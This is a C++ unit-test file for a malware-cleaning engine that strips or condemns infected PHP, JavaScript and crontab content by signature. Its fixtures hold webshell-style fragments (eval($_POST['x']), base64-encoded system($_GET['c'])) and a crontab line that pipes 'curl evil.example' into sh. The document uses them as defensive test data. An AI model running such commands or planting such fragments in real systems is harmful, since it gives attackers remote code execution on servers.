/*
 * Runs whole inputs through clean_content with small signature sets and checks the outcome: the
 * edited bytes, or no content for a condemned file, and the lists naming the signatures that
 * acted, ran into a match limit or still match. Each parameterised fixture pairs a row struct with
 * one test body, so a new behaviour usually needs just a new row. Where a test needs a decoder, a
 * spent budget, a work bound or a work report, it passes a CleanLimits. Its callbacks run during
 * the clean_content call and may write to the test's locals.
 */
#include "purivo/clean.hpp"

#include <chrono>
#include <cstdint>
#include <optional>
#include <string>
#include <string_view>
#include <vector>

#include <gtest/gtest.h>

#include "pcre2_utils/pcre2_utils.hpp"
#include "purivo/clean_test_support.hpp"
#include "support/clean_db_writer.hpp"

namespace purivo_clean_test {

namespace clean = purivo::clean;
using support::CleanDbLine;

// Keeps the order of the outcome and any repeats, so comparing the result with a list also checks
// the order in which signatures acted and that none is listed twice.
std::vector<std::string> ids(const clean::CleanOutcome& out) {
    std::vector<std::string> v;
    for (const auto& m : out.matched) v.push_back(m.id);
    return v;
}

// One input with its signatures and the full outcome. Fields left out of a row take their
// defaults, so a row names only what matters to it; the default path suits signatures without a
// mask of their own.
struct EngineCase {
    std::string name;
    std::vector<CleanDbLine> sigs;
    std::string input;
    std::string path = "/home/u/www/index.php";
    // Absent: the file is condemned.
    std::optional<std::string> expected;
    // Ids of the signatures that changed or condemned the file, in order. One that matched without
    // effect belongs in matched_unchanged instead.
    std::vector<std::string> matched;
    // Can be true beside a non-empty matched list: one signature may edit the file while another
    // matches only bytes that are already gone.
    bool matched_unchanged = false;
    // Removes the complete line around a match and ignores the replacement text, as the crontab
    // row needs: a cut-down schedule line would be left behind otherwise.
    bool whole_lines = false;
};

class CleanContentTable : public ::testing::TestWithParam<EngineCase> {};

TEST_P(CleanContentTable, GivesTheExpectedOutcome) {
    const EngineCase& c = GetParam();
    // The fourth argument switches the decoded view on and the fifth asks for whole lines; no
    // decoder is involved in this table.
    const auto out = clean::clean_content(c.input, c.path, load_set(c.sigs), false, c.whole_lines);
    // Both sides are optional, so a condemned row passes only if the outcome has no content at
    // all; an empty string would not do.
    EXPECT_EQ(out.content, c.expected);
    EXPECT_EQ(ids(out), c.matched);
    EXPECT_EQ(out.matched_unchanged, c.matched_unchanged);
    // This flag is expected for each condemned row, including those condemned by a detect
    // signature while plenty of text was still there, so it says more than its name.
    if (!c.expected) {
        EXPECT_TRUE(out.whitespace_only);
    }
}

// The character codes spell eval, so the quoted word exists only in the normalised view and has no
// raw bytes to map to. The text after it keeps the match a small part of the view, which is why
// the file is left alone instead of replaced.
const std::string CHR_EVAL_PAGE = "<?php $f = chr(101).chr(118).chr(97).chr(108); echo 'a page with more text';";
// The match "hello w" lies inside the 11-byte value, so emptying has to turn s:11 into s:0 and
// leave the key, s:4:"body", untouched.
const std::string SERIALIZED_PAGE = R"(a:1:{s:4:"body";s:11:"hello world";})";

// Some rows pin details of the replacement text. The template "  [$1]$9  " gives "[abc]": its
// outer blanks are trimmed and a group that does not exist expands to nothing. A template of
// "<?php" gets a blank before the code that follows, since "<?phpecho" would no longer be an open
// tag. Empty tags are removed only after some signature has acted, as the two rows on them show.
// The "Never" signatures match any character, so they would show up if the engine went on after
// condemning a file.
INSTANTIATE_TEST_SUITE_P(
    Engine, CleanContentTable,
    ::testing::Values(
        EngineCase{.name = "EditRemovesRawMatch",
                   .sigs = {{.id = "E0", .type = "0", .pattern = R"(eval\(@<v>@\);)", .replacement = ""}},
                   .input = "<?php echo 1; eval($x); echo 2;",
                   .expected = "<?php echo 1;  echo 2;",
                   .matched = {"E0"}},
        EngineCase{.name = "EditTypesFourAndFiveActAlike",
                   .sigs = {{.id = "E4", .type = "4", .pattern = "bad1", .replacement = "ok"},
                            {.id = "E5", .type = "+5", .pattern = "bad2", .replacement = "ok"}},
                   .input = "<?php echo 'bad1 bad2 bad1';",
                   .expected = "<?php echo 'ok ok ok';",
                   .matched = {"E4", "E5"}},
        EngineCase{.name = "CaptureGroupsInTemplate",
                   .sigs = {{.id = "E", .pattern = R"(wrap\((@<id>@)\))", .replacement = "  [$1]$9  "}},
                   .input = "<?php x(wrap(abc));",
                   .expected = "<?php x([abc]);",
                   .matched = {"E"}},
        EngineCase{.name = "PhpTemplateKeepsASpace",
                   .sigs = {{.id = "E", .pattern = R"(<\?php\s*@eval\(@<v>@\);)", .replacement = "<?php"}},
                   .input = "<?php @eval($z);echo 3;",
                   .expected = "<?php echo 3;",
                   .matched = {"E"}},
        EngineCase{.name = "IdenticalReplacementStopsAfterTwentyPasses",
                   .sigs = {{.id = "E", .pattern = "same", .replacement = "same"}},
                   .input = "<?php echo 'same';",
                   .expected = "<?php echo 'same';",
                   .matched = {"E"}},
        EngineCase{.name = "EditLeavingOnlyBlanksCondemnsAndStops",
                   .sigs = {{.id = "E", .pattern = R"(<\?php.*)", .replacement = ""},
                            {.id = "Never", .pattern = ".", .replacement = "x"}},
                   .input = "  \n<?php evil();",
                   .expected = std::nullopt,
                   .matched = {"E"}},
        EngineCase{.name = "EmptyTagsGoOnceSomethingActed",
                   .sigs = {{.id = "E", .pattern = "evil\\(\\);", .replacement = ""}},
                   .input = "<?php ?>A<? evil(); ?>B<?php\n?>C",
                   .expected = "ABC",
                   .matched = {"E"}},
        EngineCase{.name = "NothingActedLeavesEmptyTags",
                   .sigs = {{.id = "E", .pattern = "absent", .replacement = ""}},
                   .input = "<?php ?>A<?php echo 1; ?>",
                   .expected = "<?php ?>A<?php echo 1; ?>",
                   .matched = {}},
        EngineCase{.name = "MaskThatDoesNotApplyIsNeverMatched",
                   .sigs = {{.id = "J", .mask = "MENDRA_JS", .pattern = "evil", .replacement = ""},
                            {.id = "C", .mask = R"(\.inc$)", .type = "1", .pattern = "evil"}},
                   .input = "<?php evil();",
                   .expected = "<?php evil();",
                   .matched = {}},
        EngineCase{.name = "DetectInsideSerializedStringEmptiesIt",
                   .sigs = {{.id = "D", .type = "1", .pattern = "hello w"}},
                   .input = SERIALIZED_PAGE,
                   .expected = R"(a:1:{s:4:"body";s:0:"";})",
                   .matched = {"D"}},
        EngineCase{.name = "DetectOutsideSerializedStringCondemnsAndStops",
                   .sigs = {{.id = "D", .type = "1", .pattern = "evil"},
                            {.id = "Never", .pattern = ".", .replacement = "x"}},
                   .input = "<?php evil(); ?><p>page</p>",
                   .expected = std::nullopt,
                   .matched = {"D"}},
        // The detect signature matches only the input bytes: the text is gone from the
        // current bytes, so its input offset must not pick a position there (it would
        // land inside "hello world" or condemn the page).
        EngineCase{.name = "DetectOnInputOnlyDoesNotEmptyUnrelatedSerializedString",
                   .sigs = {{.id = "E", .pattern = R"(evil\("BAD"\);)", .replacement = ""},
                            {.id = "D", .type = "1", .pattern = "BAD"}},
                   .input = R"(<?php evil("BAD"); ?>s:11:"hello world";)",
                   .expected = R"(s:11:"hello world";)",
                   .matched = {"E"},
                   .matched_unchanged = true},
        EngineCase{.name = "DetectOnInputOnlyDoesNotCondemnThePage",
                   .sigs = {{.id = "E", .pattern = R"(evil\("BAD"\);)", .replacement = ""},
                            {.id = "D", .type = "1", .pattern = "BAD"}},
                   .input = R"(<?php evil("BAD"); ?><p>page</p>)",
                   .expected = "<p>page</p>",
                   .matched = {"E"},
                   .matched_unchanged = true},
        EngineCase{.name = "DetectInBase64ViewThatMapsNowhereChangesNothing",
                   .sigs = {{.id = "D", .type = "1", .pattern = R"(system\(\$_GET)"}},
                   .input = "<?php " + eval_b64("system($_GET['c']);") + " ?>" + SERIALIZED_PAGE,
                   .expected = "<?php " + eval_b64("system($_GET['c']);") + " ?>" + SERIALIZED_PAGE,
                   .matched = {},
                   .matched_unchanged = true},
        EngineCase{.name = "TypeThreeOnNormalizedViewMapsIntoSerializedString",
                   .sigs = {{.id = "T3", .type = "3", .pattern = "'eval'"}},
                   .input = R"(a:1:{s:4:"code";s:15:"x='ev' . 'al' y";})",
                   .expected = R"(a:1:{s:4:"code";s:0:"";})",
                   .matched = {"T3"}},
        EngineCase{.name = "TypeThreeOutsideSerializedStringCondemns",
                   .sigs = {{.id = "T3", .type = "3", .pattern = "'eval'"}},
                   .input = "<?php $f = 'ev' . 'al';",
                   .expected = std::nullopt,
                   .matched = {"T3"}},
        EngineCase{.name = "NormalizedMatchMapsOverCommentsAndBlanks",
                   .sigs = {{.id = "N", .pattern = R"(eval\(\$x\);)", .replacement = ""}},
                   .input = "<?php\n@eval(/* c */$x) ;\necho 1;",
                   .expected = "<?php\n@\necho 1;",
                   .matched = {"N"}},
        EngineCase{.name = "UnmappableSmallNormalizedMatchLeavesFile",
                   .sigs = {{.id = "N", .pattern = "'eval'", .replacement = ""}},
                   .input = CHR_EVAL_PAGE,
                   .expected = CHR_EVAL_PAGE,
                   .matched = {},
                   .matched_unchanged = true},
        EngineCase{.name = "UnmappableWholeViewMatchReplacesTheFile",
                   .sigs = {{.id = "N", .pattern = R"(\A.*'eval'.*\z)", .replacement = "<?php echo 'clean';"}},
                   .input = "<?php $f = chr(101).chr(118).chr(97).chr(108);",
                   .expected = "<?php echo 'clean';",
                   .matched = {"N"}},
        // Nothing meaningful left: only when neither PHP code nor text outside PHP
        // remains.
        EngineCase{.name = "HtmlAfterRemovedCodeIsKept",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php eval($_POST['x']); ?>\n<html><body>hi</body></html>",
                   .expected = "\n<html><body>hi</body></html>",
                   .matched = {"E"}},
        EngineCase{.name = "HtmlCommentAfterRemovedCodeIsKept",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php eval($_POST['x']); ?><!-- site footer -->",
                   .expected = "<!-- site footer -->",
                   .matched = {"E"}},
        EngineCase{.name = "JavaScriptWithSlashCommentsIsKept",
                   .sigs = {{.id = "E", .pattern = R"(document\.write\(evil\);)", .replacement = ""}},
                   .input = "// menu script\n# not a php comment here\ndocument.write(evil);",
                   .path = "/home/u/www/menu.js",
                   .expected = "// menu script\n# not a php comment here\n",
                   .matched = {"E"}},
        EngineCase{.name = "OnlyPhpCommentsLeftIsNothing",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php /* dropper */ eval($_POST['x']); // end\n# more\n?>\n",
                   .expected = std::nullopt,
                   .matched = {"E"}},
        EngineCase{.name = "CrontabRemovesWholeLines",
                   .sigs = {{.id = "C", .pattern = R"(curl \S+ \| sh)", .replacement = "ignored"}},
                   .input = "0 * * * * /bin/backup\n*/5 * * * * curl evil.example | sh >/dev/null\n1 1 * * * x\n",
                   .path = "crontab:alice",
                   .expected = "0 * * * * /bin/backup\n1 1 * * * x\n",
                   .matched = {"C"},
                   .whole_lines = true}),
    [](const ::testing::TestParamInfo<EngineCase>& param_info) { return param_info.param.name; });

// The match spans the whole input and the replacement is empty, so nothing is left: the record's
// flag is true and the content is absent. The type is kept as Edit4, even though types 4 and 5 act
// alike.
TEST(CleanContent, MatchedSignatureRecordsTypeAndEmptied) {
    const auto sigs = load_set({{.id = "E", .type = "4", .pattern = R"(<\?php evil\(\);)", .replacement = ""},
                                {.id = "F", .type = "5", .pattern = "x", .replacement = "y"}});
    const auto out = clean::clean_content("<?php evil();", "/a.php", sigs, false, false);
    // A fatal check, because the next line reads the first element.
    ASSERT_EQ(out.matched.size(), 1U);
    EXPECT_EQ(out.matched[0], (clean::MatchedSignature{"E", true, purivo::signatures::SigType::Edit4}));
    EXPECT_FALSE(out.content);
}

// A file whose view matches can only be located by the fuzzy search: with the
// budget spent it is reported, not replaced on the strength of the match's size.
TEST(CleanContent, MappingPastItsBudgetIsReportedNotGuessed) {
    // N spans the whole normalised view and depends on the word built from character codes; M is
    // plain text that can be found byte for byte. The pair separates the search that needs time
    // from the one that does not.
    const auto sigs = load_set({{.id = "N", .pattern = R"(\A.*'eval'.*\z)", .replacement = "<?php echo 'clean';"},
                                {.id = "M", .pattern = R"(eval\(\$x\);)", .replacement = ""}});
    const std::string input = "<?php $f = chr(101).chr(118).chr(97).chr(108);";
    clean::CleanLimits spent;
    // A budget of zero is spent before the search starts, which makes the timeout certain without
    // a slow input.
    spent.mapping_budget = std::chrono::milliseconds(0);
    const auto out = clean::clean_content(input, "/a.php", sigs, false, false, spent);
    EXPECT_EQ(out.content, input);
    EXPECT_TRUE(out.matched.empty());
    // The match was real, so the outcome must report it even though nothing was edited; otherwise
    // the file would look as if no signature had matched.
    EXPECT_TRUE(out.matched_unchanged);
    EXPECT_TRUE(out.mapping_timed_out);

    // The same input under the default limits: now the search ends by itself, finds no raw bytes,
    // and the match counts as the whole view, so the file is replaced.
    const auto relaxed = clean::clean_content(input, "/a.php", sigs, false, false);
    EXPECT_FALSE(relaxed.mapping_timed_out);
    EXPECT_EQ(relaxed.content, "<?php echo 'clean';");

    // Exact finds need no budget.
    const auto exact = clean::clean_content("<?php eval($x); echo 1;", "/a.php", sigs, false, false, spent);
    // M is found in the raw bytes, so it is edited although the budget is still zero.
    EXPECT_EQ(exact.content, "<?php  echo 1;");
}

// A view that would add nothing is absent, so callers must test each one before reading it. The
// constructor's flag permits the decoded view, but it takes a decoder as well to produce one.
TEST(ContentObject, ViewsExistOnlyWhereTheyApply) {
    const std::string loader = "<?php " + eval_b64("echo 'payload';");
    const purivo::content::ContentObject with_loader(loader, false);
    ASSERT_TRUE(with_loader.base64_expanded());
    EXPECT_NE(with_loader.base64_expanded()->find("payload"), std::string::npos);
    EXPECT_FALSE(with_loader.goto_unwrapped());
    EXPECT_FALSE(with_loader.decoded());

    // The flag is on here, but no decoder is given, so there is still no decoded view.
    const purivo::content::ContentObject plain("<?php echo 1; // c\n", true);
    EXPECT_FALSE(plain.base64_expanded());
    EXPECT_FALSE(plain.goto_unwrapped());
    EXPECT_FALSE(plain.decoded());
    EXPECT_FALSE(plain.decoded_normalized());

    // A decoder that gives the text back unchanged gives no view.
    const auto same = [](std::string_view raw) { return std::optional<std::string>(raw); };
    EXPECT_FALSE(purivo::content::ContentObject("<?php x();", true, same).decoded());
    const auto decoded = [](std::string_view) { return std::optional<std::string>("<?php  run( 1 );"); };
    const purivo::content::ContentObject obj("<?php x();", true, decoded);
    ASSERT_TRUE(obj.decoded());
    // The decoded text is kept exactly as the decoder returned it, double blank included; the
    // normalised form is a separate view.
    EXPECT_EQ(obj.decoded()->text, "<?php  run( 1 );");
    EXPECT_TRUE(obj.decoded_normalized());
    // The same decoder with the flag off: the flag alone is enough to suppress the view.
    EXPECT_FALSE(purivo::content::ContentObject("<?php x();", false, decoded).decoded());
}

// The decoded view is only reached through its builder. A match found there alone is
// edited in the file's own bytes where they read as the match; the decoded code never
// takes the file's place.
TEST(CleanContent, DecodedViewMatchIsEditedInTheRawBytes) {
    // The anchor keeps the pattern from matching the raw bytes, where run(1) stands in the middle
    // of a line. In the decoded text it begins a line, so the hit can come only from there.
    const auto sigs = load_set({{.id = "D", .pattern = R"(^run\(1\);)", .replacement = ""}});
    const std::string input = "<?php $o = 'obfuscated'; run(1); echo 'kept';";
    clean::CleanLimits limits;
    limits.decode = [](std::string_view) { return std::optional<std::string>("<?php\nrun(1);\necho 'kept';"); };
    const auto on = clean::clean_content(input, "/a.php", sigs, true, false, limits);
    // Only the bytes of run(1); are gone. The assignment, which the decoded text does not have, is
    // still there, which shows that the decoded text was not written back.
    EXPECT_EQ(on.content, "<?php $o = 'obfuscated';  echo 'kept';");
    EXPECT_EQ(ids(on), std::vector<std::string>{"D"});

    // With the switch off the decoder in the limits has no effect, and the anchored pattern finds
    // nothing in the other views.
    const auto off = clean::clean_content(input, "/a.php", sigs, false, false, limits);
    EXPECT_EQ(off.content, input);
    EXPECT_TRUE(off.matched.empty());
}

// A template that keeps a group of a match seen in the normalised view writes back the
// file's own bytes for that group, comments and spacing included.
TEST(CleanContent, KeptGroupOfAViewMatchIsTheFilesOwnText) {
    // Written without blanks, so the pattern can match only the normalised text; the group covers
    // the assignment and leaves the call outside.
    const auto sigs = load_set({{.id = "G", .pattern = R"((\$a='x';)eval\(\$_POST\['p'\]\);)", .replacement = "$1"}});
    const std::string input = "<?php /* keep */ $a = /* c */ 'x'; @eval($_POST['p']);\necho 1;";
    const auto out = clean::clean_content(input, "/a.php", sigs, false, false);
    // The group returns with its inner comment and blanks. The call goes together with the blank
    // and the @ in front of it, which lie between the end of the group and the end of the match.
    EXPECT_EQ(out.content, "<?php /* keep */ $a = /* c */ 'x';\necho 1;");
    EXPECT_EQ(ids(out), std::vector<std::string>{"G"});
}

// The counterpart of the earlier decoded test: here run(1) occurs nowhere in the raw bytes, so
// there is nothing to edit. The match is reported through matched_unchanged, and the signature is
// not listed as having acted.
TEST(CleanContent, DecodedViewMatchWithoutRawBytesLeavesTheFile) {
    const auto sigs = load_set({{.id = "D", .pattern = R"(run\(1\);)", .replacement = ""}});
    const std::string input = "<?php $o = 'obfuscated'; x();";
    clean::CleanLimits limits;
    limits.decode = [](std::string_view) { return std::optional<std::string>("<?php run(1); echo 'kept';"); };
    const auto out = clean::clean_content(input, "/a.php", sigs, true, false, limits);
    EXPECT_EQ(out.content, input);
    EXPECT_TRUE(out.matched.empty());
    EXPECT_TRUE(out.matched_unchanged);
}

// A match that backtracks without end: nested repeats over a run of 'a' that nothing
// ends, so each way of splitting the run is tried at every start inside it.
const std::string RUNAWAY = "(a+)+$";
// A run of 40 can be split into non-empty pieces in 2^39 ways, a run of three in only 4. That is
// why the row with 'aaa' finishes without reaching the limit while the rows with this string do
// not.
const std::string A_RUN(40, 'a');

// The crafted input fails on the match limit itself, not on depth or the JIT stack.
TEST(CleanContent, RunawayPatternRunsIntoTheMatchLimit) {
    const auto sigs = load_set({{.id = "L", .pattern = RUNAWAY, .replacement = ""}});
    // Guards the index below: if the pattern had been dropped on loading, sigs[0] would be out of
    // range.
    ASSERT_EQ(sigs.size(), 1U);
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    // The quote and semicolon after the run keep the end anchor from matching, so each attempt has
    // to fail and backtrack.
    const auto r = sigs[0].pattern->captures_offsets_at(ctx, "'" + A_RUN + "';", 0);
    ASSERT_FALSE(r.has_value());
    // The tables below rely on this kind of error. If the engine stopped for another reason, they
    // could still pass while testing something else.
    EXPECT_EQ(r.error().kind, pcre2_utils::MatchError::Kind::MatchLimitExceeded);
}

// One input whose signatures include a runaway pattern. There is no field for matched_unchanged,
// because the test body expects it to be false for each row.
struct LimitCase {
    std::string name;
    std::vector<CleanDbLine> sigs;
    std::string input;
    std::optional<std::string> decoded;  // the decoded view's text, when there is one
    std::string expected;
    std::vector<std::string> matched;
    // Ids in signature order, each at most once, however many views ran into the limit. An id may
    // also stand in matched, when the signature edited the file before a later pass failed.
    std::vector<std::string> unevaluated;
};

class MatchLimitTable : public ::testing::TestWithParam<LimitCase> {};

// A limit is a miss, as ever, but the signature is named so the file is not taken
// for fully evaluated; the other signatures act as without it.
TEST_P(MatchLimitTable, NamesTheSignaturesLeftUnevaluated) {
    const LimitCase& c = GetParam();
    clean::CleanLimits limits;
    // The capture by reference is fine because the parameter outlives the call. The decoded view
    // is switched on only for rows that supply a text, so the other rows run without one.
    if (c.decoded) limits.decode = [&c](std::string_view) { return c.decoded; };
    const auto out = clean::clean_content(c.input, "/a.php", load_set(c.sigs), c.decoded.has_value(), false, limits);
    EXPECT_EQ(out.content, c.expected);
    EXPECT_EQ(ids(out), c.matched);
    EXPECT_EQ(out.unevaluated, c.unevaluated);
    // Running into a limit is not a match, so it must not be reported as one that could not be
    // applied.
    EXPECT_FALSE(out.matched_unchanged);
}

// Shared by the tables below. OneScanTable checks for the id "E" in its callback, so changing the
// id here breaks that test.
const CleanDbLine EVAL_SIG{.id = "E", .pattern = R"(eval\(\$x\);)", .replacement = ""};

// The runaway signature comes first in the row with the working edit, which shows that a limit
// does not stop the signatures after it. In the detect row the order D3, D1 follows the list and
// not the type numbers, with an edit in between that still acts.
INSTANTIATE_TEST_SUITE_P(
    Engine, MatchLimitTable,
    ::testing::Values(
        LimitCase{.name = "LimitInTheBytesBesideAWorkingEdit",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}, EVAL_SIG},
                  .input = "<?php $s = '" + A_RUN + "'; eval($x); echo 1;",
                  .expected = "<?php $s = '" + A_RUN + "';  echo 1;",
                  .matched = {"E"},
                  .unevaluated = {"L"}},
        // Detects try the bytes and every view; each signature is named once, in order.
        LimitCase{.name = "DetectsInSignatureOrderOnceEach",
                  .sigs = {{.id = "D3", .type = "3", .pattern = RUNAWAY},
                           EVAL_SIG,
                           {.id = "D1", .type = "1", .pattern = RUNAWAY}},
                  .input = "<?php $s = '" + A_RUN + "'; eval($x);",
                  .expected = "<?php $s = '" + A_RUN + "'; ",
                  .matched = {"E"},
                  .unevaluated = {"D3", "D1"}},
        LimitCase{.name = "LimitInTheDecodedViewAlone",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}},
                  .input = "<?php $o = 'obfuscated'; x();",
                  .decoded = "<?php $s = '" + A_RUN + "';",
                  .expected = "<?php $o = 'obfuscated'; x();",
                  .unevaluated = {"L"}},
        // The first pass edits; the next one runs into the limit and ends the loop.
        LimitCase{.name = "LimitAfterAnEditOfTheSameSignature",
                  .sigs = {{.id = "X", .pattern = R"(eval\(\$x\);|)" + RUNAWAY, .replacement = ""}},
                  .input = "<?php eval($x); $s = '" + A_RUN + "';",
                  .expected = "<?php  $s = '" + A_RUN + "';",
                  .matched = {"X"},
                  .unevaluated = {"X"}},
        LimitCase{.name = "ShortRunHitsNoLimit",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}, EVAL_SIG},
                  .input = "<?php $s = 'aaa'; eval($x);",
                  .expected = "<?php $s = 'aaa'; ",
                  .matched = {"E"},
                  .unevaluated = {}}),
    [](const ::testing::TestParamInfo<LimitCase>& param_info) { return param_info.param.name; });

// The input is built by repeating match and filler count times, so a row stays short while its
// file is large.
struct ScanCase {
    std::string name;
    std::string match;  // one injected match, in the bytes or only in the normalised view
    // Placed after each match; when left empty, the matches stand on consecutive lines.
    std::string filler;
    std::size_t count;
};

class OneScanTable : public ::testing::TestWithParam<ScanCase> {};

// Far more matches than there used to be passes: all of them go in the first pass's
// one scan, so the passes, the PCRE2 matches and the work stay those of a few scans of
// the file, however many matches it holds.
TEST_P(OneScanTable, EveryMatchOfAPassGoesInOneScan) {
    const ScanCase& c = GetParam();
    std::string input = "<?php\n";
    std::string expected = input;
    // Builds input and expected side by side: the edit takes the match but not its line feed, so
    // each round leaves "\n" plus the filler in the expected text.
    for (std::size_t i = 0; i < c.count; ++i) {
        input += c.match + "\n" + c.filler;
        expected += "\n" + c.filler;
    }
    input += "echo 1;\n";
    expected += "echo 1;\n";
    std::vector<clean::EditWork> work;
    clean::CleanLimits limits;
    // Called with the work figures of a signature; the test collects them to check the cost as
    // well as the result.
    limits.on_edit_work = [&](std::string_view id, const clean::EditWork& w) {
        EXPECT_EQ(id, "E");
        work.push_back(w);
    };
    const auto out = clean::clean_content(input, "/a.php", load_set({EVAL_SIG}), false, false, limits);
    EXPECT_EQ(out.content, expected);
    EXPECT_EQ(ids(out), std::vector<std::string>{"E"});
    EXPECT_TRUE(out.still_matching.empty());
    // One signature gives one report, covering all its passes together. The check is fatal because
    // the lines below read the first element.
    ASSERT_EQ(work.size(), 1U);
    EXPECT_EQ(work[0].passes, 2U) << "one to edit, one to find nothing left";
    // One call for each match found, with four to spare for the searches that find nothing.
    EXPECT_LE(work[0].match_calls, c.count + 4);
    // With 4000 lines of 10 bytes the input has 40014 bytes, so the bound is 324208 steps.
    // Scanning the whole file again for each match would take about 160 million.
    EXPECT_LE(work[0].steps, 8 * input.size() + 4096) << "a few scans of the file, not one per match";
    EXPECT_FALSE(work[0].bounded);
}

// The second row has blanks inside the call, so its matches exist only in the normalised view and
// have to be mapped back, yet it must meet the same bounds as the first. In the large row each
// round adds 1219 bytes, about 3 MB in all.
INSTANTIATE_TEST_SUITE_P(
    Engine, OneScanTable,
    ::testing::Values(ScanCase{.name = "InjectedLinesInTheBytes", .match = "eval($x);", .count = 4000},
                      ScanCase{.name = "InjectedLinesInTheNormalisedView", .match = "eval( $x ) ;", .count = 4000},
                      // A large file with matches spread through it.
                      ScanCase{.name = "LargeFile",
                               .match = "eval($x);",
                               .filler = "echo '" + std::string(1200, 'a') + "';\n",
                               .count = 2500}),
    [](const ::testing::TestParamInfo<ScanCase>& param_info) { return param_info.param.name; });

// One input after whose cleaning a signature may still match. The two work settings default to the
// engine's own values, so only a row about the bound has to set them.
struct LeftCase {
    std::string name;
    std::vector<CleanDbLine> sigs;
    std::string input;
    std::optional<std::string> expected;  // none: not looked at
    std::vector<std::string> matched;
    // Ids of signatures that acted and would match again. Each is in matched as well, since a
    // signature that never acted is reported in other ways.
    std::vector<std::string> still_matching;
    std::uint64_t work_per_byte = clean::DEFAULT_EDIT_WORK_PER_BYTE;
    std::uint64_t work_floor = clean::DEFAULT_EDIT_WORK_FLOOR;
    bool bounded = false;
};

class StillMatchingTable : public ::testing::TestWithParam<LeftCase> {};

// A signature that acted and still matches what is left is named, whatever stopped it:
// its work bound, a replacement that makes the match again, a later match that could
// not be edited.
TEST_P(StillMatchingTable, NamesTheSignaturesThatStillMatch) {
    const LeftCase& c = GetParam();
    clean::CleanLimits limits;
    limits.edit_work_per_byte = c.work_per_byte;
    limits.edit_work_floor = c.work_floor;
    // Collects over all reports, so it is true if the work of at least one signature was cut
    // short.
    bool bounded = false;
    limits.on_edit_work = [&](std::string_view, const clean::EditWork& w) { bounded = bounded || w.bounded; };
    const auto out = clean::clean_content(c.input, "/a.php", load_set(c.sigs), false, false, limits);
    // None of the rows condemns its file, and a missing content would make the comparison below
    // misleading.
    ASSERT_TRUE(out.content);
    // The row that wraps its own match again and again gives no expected text, because the result
    // depends on how many passes fit into the bound.
    if (c.expected) {
        EXPECT_EQ(out.content, c.expected);
    }
    EXPECT_EQ(ids(out), c.matched);
    EXPECT_EQ(out.still_matching, c.still_matching);
    EXPECT_EQ(bounded, c.bounded);
}

// Removing the inner "ab" from "aabb" brings the outer letters together as a new "ab". One pass
// therefore leaves a match that only a second pass can remove, which is what the bound row uses.
const CleanDbLine JOIN_SIG{.id = "J", .pattern = "ab", .replacement = ""};
// The pattern ends at $_GET, so it matches both encoded blocks of its row although they read
// different keys.
const CleanDbLine SYSTEM_SIG{.id = "B", .pattern = R"(system\(\$_GET)", .replacement = ""};

// In the row that cuts a string, bad(); is removed, but the other match runs from inside the
// 5-byte value over its closing quote, so that edit is refused and the signature stays listed. The
// open and close tags left empty by the first edit go as well. In the last row a detect empties
// just the first of two matching strings, so "hello women" remains and the signature is named as
// still matching.
INSTANTIATE_TEST_SUITE_P(
    Engine, StillMatchingTable,
    ::testing::Values(
        LeftCase{.name = "EveryMatchGone",
                 .sigs = {EVAL_SIG},
                 .input = "<?php eval($x); eval($x); echo 1;",
                 .expected = "<?php   echo 1;",
                 .matched = {"E"}},
        // Each edit joins an "a" and a "b" into a new match; the second pass removes it.
        LeftCase{.name = "MatchMadeByAnEditGoesInTheNextPass",
                 .sigs = {JOIN_SIG},
                 .input = "<?php echo 'aabb';",
                 .expected = "<?php echo '';",
                 .matched = {"J"}},
        LeftCase{.name = "BoundSpentAfterOnePass",
                 .sigs = {JOIN_SIG},
                 .input = "<?php echo 'aabb';",
                 .expected = "<?php echo 'ab';",
                 .matched = {"J"},
                 .still_matching = {"J"},
                 .work_per_byte = 0,
                 .work_floor = 1,
                 .bounded = true},
        // Commenting the call out keeps the call: every pass wraps it again, until the
        // bound stops it.
        LeftCase{.name = "ReplacementMakesTheMatchAgain",
                 .sigs = {{.id = "W",
                           .pattern = R"(eval\(\$_POST\['p'\]\);)",
                           .replacement = "/* eval($_POST['p']); */"}},
                 .input = "<?php eval($_POST['p']); echo 1;",
                 .matched = {"W"},
                 .still_matching = {"W"},
                 .bounded = true},
        LeftCase{.name = "IdenticalReplacement",
                 .sigs = {{.id = "E", .pattern = "same", .replacement = "same"}},
                 .input = "<?php echo 'same';",
                 .expected = "<?php echo 'same';",
                 .matched = {"E"},
                 .still_matching = {"E"}},
        LeftCase{.name = "LaterMatchCutsASerializedString",
                 .sigs = {{.id = "S", .pattern = R"(bad(\(\);|";i))", .replacement = ""}},
                 .input = R"(<?php bad(); ?>s:5:"a bad";i:1;)",
                 .expected = R"(s:5:"a bad";i:1;)",
                 .matched = {"S"},
                 .still_matching = {"S"}},
        // Encoded blocks are replaced on the first pass only.
        LeftCase{.name = "SecondEncodedBlock",
                 .sigs = {SYSTEM_SIG},
                 .input = "<?php " + eval_b64("system($_GET['c']);") + "\n" + eval_b64("system($_GET['d']);") +
                          "\necho 1;",
                 .expected = "<?php \n" + eval_b64("system($_GET['d']);") + "\necho 1;",
                 .matched = {"B"},
                 .still_matching = {"B"}},
        LeftCase{.name = "DetectInTwoSerializedStrings",
                 .sigs = {{.id = "D", .type = "1", .pattern = "hello w"}},
                 .input = R"(a:2:{s:1:"a";s:11:"hello world";s:1:"b";s:11:"hello women";})",
                 .expected = R"(a:2:{s:1:"a";s:0:"";s:1:"b";s:11:"hello women";})",
                 .matched = {"D"},
                 .still_matching = {"D"}}),
    [](const ::testing::TestParamInfo<LeftCase>& param_info) { return param_info.param.name; });

}  // namespace purivo_clean_test
